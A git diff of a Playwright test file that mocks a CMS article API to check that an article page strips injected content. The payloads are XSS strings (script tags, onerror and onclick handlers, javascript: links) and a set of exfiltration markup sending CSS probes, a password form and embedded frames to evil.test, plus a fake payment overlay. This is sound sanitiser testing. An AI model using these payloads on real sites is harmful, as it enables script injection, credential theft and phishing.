@@ -4,6 +4,12 @@ import { expect, test } from './fixtures'
 const article = (page: Page) => page.locator('[data-route="/pages/home/article/article-detail"]')
 const title = (page: Page) => page.locator('.screen-top').filter({ visible: true }).last()
 
+/** Article 9 comes back with this HTML. */
+const serveArticle = (page: Page, heading: string, content: string) =>
+  page.route('**/api/cms/article/getArticle?**', (route) =>
+    route.fulfill({ json: { code: 0, msg: '', data: { id: 9, title: heading, content } } }),
+  )
+
 test.describe('article and web view', () => {
   test('an article with a wide table: run-time title, the table scrolls sideways, the page does not', async ({
     page,
@@ -25,21 +31,12 @@ test.describe('article and web view', () => {
 
   test('a script payload in an article does not run; the markup around it stays', async ({ page, signIn }) => {
     await signIn()
-    await page.route('**/api/cms/article/getArticle?**', (route) =>
-      route.fulfill({
-        json: {
-          code: 0,
-          msg: '',
-          data: {
-            id: 9,
-            title: '注入',
-            content:
-              '<p id="p" onclick="window.__pwned=1">正文</p><script>window.__pwned=2</script>' +
-              '<img src="/nowhere.png" onerror="window.__pwned=3"><a id="a" href="javascript:window.__pwned=4">链接</a>' +
-              '<svg><script>window.__pwned=5</script></svg><table><tr><td>格</td></tr></table>',
-          },
-        },
-      }),
+    await serveArticle(
+      page,
+      '注入',
+      '<p id="p" onclick="window.__pwned=1">正文</p><script>window.__pwned=2</script>' +
+        '<img src="/nowhere.png" onerror="window.__pwned=3"><a id="a" href="javascript:window.__pwned=4">链接</a>' +
+        '<svg><script>window.__pwned=5</script></svg><table><tr><td>格</td></tr></table>',
     )
     await page.goto('/pages/home/article/article-detail?id=9')
     await expect(article(page).getByText('正文')).toBeVisible()
@@ -60,24 +57,15 @@ test.describe('article and web view', () => {
     page.on('request', (r) => {
       if (r.url().includes('evil.test')) foreign.push(r.url())
     })
-    await page.route('**/api/cms/article/getArticle?**', (route) =>
-      route.fulfill({
-        json: {
-          code: 0,
-          msg: '',
-          data: {
-            id: 9,
-            title: '伪装',
-            content:
-              '<style>input[value^="1"]{background:url(https://evil.test/1)} p{background:url(https://evil.test/p)}</style>' +
-              '<form action="https://evil.test/steal"><input name="pw"><button>确认</button><textarea></textarea>' +
-              '<select><option>1</option></select></form><iframe src="https://evil.test/f"></iframe>' +
-              '<object data="https://evil.test/o"></object><embed src="https://evil.test/e">' +
-              '<div id="layer" style="position:fixed;inset:0;z-index:9999;background:#fff url(https://evil.test/bg.png)">假的支付页</div>' +
-              '<p id="kept" style="color: rgb(255, 0, 0); text-align: center; position: absolute; margin-top: -300px">留下的字</p>',
-          },
-        },
-      }),
+    await serveArticle(
+      page,
+      '伪装',
+      '<style>input[value^="1"]{background:url(https://evil.test/1)} p{background:url(https://evil.test/p)}</style>' +
+        '<form action="https://evil.test/steal"><input name="pw"><button>确认</button><textarea></textarea>' +
+        '<select><option>1</option></select></form><iframe src="https://evil.test/f"></iframe>' +
+        '<object data="https://evil.test/o"></object><embed src="https://evil.test/e">' +
+        '<div id="layer" style="position:fixed;inset:0;z-index:9999;background:#fff url(https://evil.test/bg.png)">假的支付页</div>' +
+        '<p id="kept" style="color: rgb(255, 0, 0); text-align: center; position: absolute; margin-top: -300px">留下的字</p>',
     )
     await page.goto('/pages/home/article/article-detail?id=9')
     const kept = article(page).locator('#kept')
